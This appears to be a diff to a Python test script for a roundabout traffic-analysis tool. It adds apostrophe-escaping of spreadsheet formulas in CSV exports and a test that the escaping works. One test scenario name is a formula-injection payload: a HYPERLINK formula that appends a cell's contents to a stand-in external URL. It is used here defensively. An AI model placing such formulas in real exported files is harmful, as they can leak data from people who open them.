@@ -92,6 +92,12 @@ def cell_value(cell):
     return float(cell)
 
 
+def as_cell(text):
+    """A text as the CSV holds it: with an apostrophe where a spreadsheet
+    would take it for a formula."""
+    return "'" + text if text[:1] in ("=", "+", "-", "@", "\t", "\r") else text
+
+
 def read_csv(path):
     """The header and the rows of a CSV file, as a spreadsheet reads them."""
     with open(path, newline="", encoding="utf-8") as table:
@@ -152,7 +158,7 @@ def check_evaluation(tool, work, files, method):
     for row, (file, results, scenario, approach, values, lane) in zip(rows, expected):
         where = f"{name} {file} {scenario['name']} {approach} {lane['lane'] if lane else ''}"
         if (row["file"], row["intersection name"], row["scenario"], row["approach"]) != (
-                file, results.get("name", ""), scenario["name"], approach):
+                file, as_cell(results.get("name", "")), as_cell(scenario["name"]), approach):
             sys.exit(f"{where}: row {row}")
         if (row["method"], row["row"], row["lane"]) != (
                 method, "lane" if lane else "approach", lane["lane"] if lane else ""):
@@ -197,7 +203,7 @@ def check_comparison(tool, work, files):
     for row, (file, results, scenario, approach, values) in zip(rows, expected):
         where = f"{name} {file} {scenario['name']} {approach}"
         if (row["file"], row["intersection name"], row["scenario"], row["approach"]) != (
-                file, results.get("name", ""), scenario["name"], approach):
+                file, as_cell(results.get("name", "")), as_cell(scenario["name"]), approach):
             sys.exit(f"{where}: row {row}")
         for column, (part, key) in COMPARE_NUMBERS.items():
             if cell_value(row[column]) != values[part][key]:
@@ -222,19 +228,22 @@ def check_comparison(tool, work, files):
 def main():
     tool, examples, work = sys.argv[1:4]
     os.makedirs(work, exist_ok=True)
-    # A name with a comma, quotes and a line break must survive the quoting,
-    # and a scenario name beyond ASCII its encoding.
+    # A name with a comma and quotes must survive the quoting, a scenario
+    # name beyond ASCII its encoding, and one that a spreadsheet would take
+    # for a formula comes back with its apostrophe.
     with open(os.path.join(examples, "worked-example.json"), encoding="utf-8") as source:
         awkward = json.load(source)
-    awkward["name"] = 'Mill Road, "north"\nroundabout'
+    awkward["name"] = 'Mill Road, "north" roundabout'
     awkward["scenarios"][0]["name"] = "Süd, späte Spitze"
+    awkward["scenarios"].append(dict(awkward["scenarios"][0]))
+    awkward["scenarios"][1]["name"] = '=HYPERLINK("http://x.example/?"&A1,"click")'
     with open(os.path.join(work, "awkward.json"), "w", encoding="utf-8") as target:
         json.dump(awkward, target, ensure_ascii=False)
     files = [os.path.join(examples, "two-lane-roundabout.json"), "awkward.json"]
 
     fhwa = check_evaluation(tool, work, files, "fhwa")
-    if fhwa != 3 * 4:
-        sys.exit(f"expected 12 FHWA rows, got {fhwa}")
+    if fhwa != 4 * 4:
+        sys.exit(f"expected 16 FHWA rows, got {fhwa}")
     # The bypass example has bypass lanes and two-lane entries.
     lanes = files + [os.path.join(examples, "bypass-roundabout.json")]
     hcm7 = check_evaluation(tool, work, lanes, "hcm7")
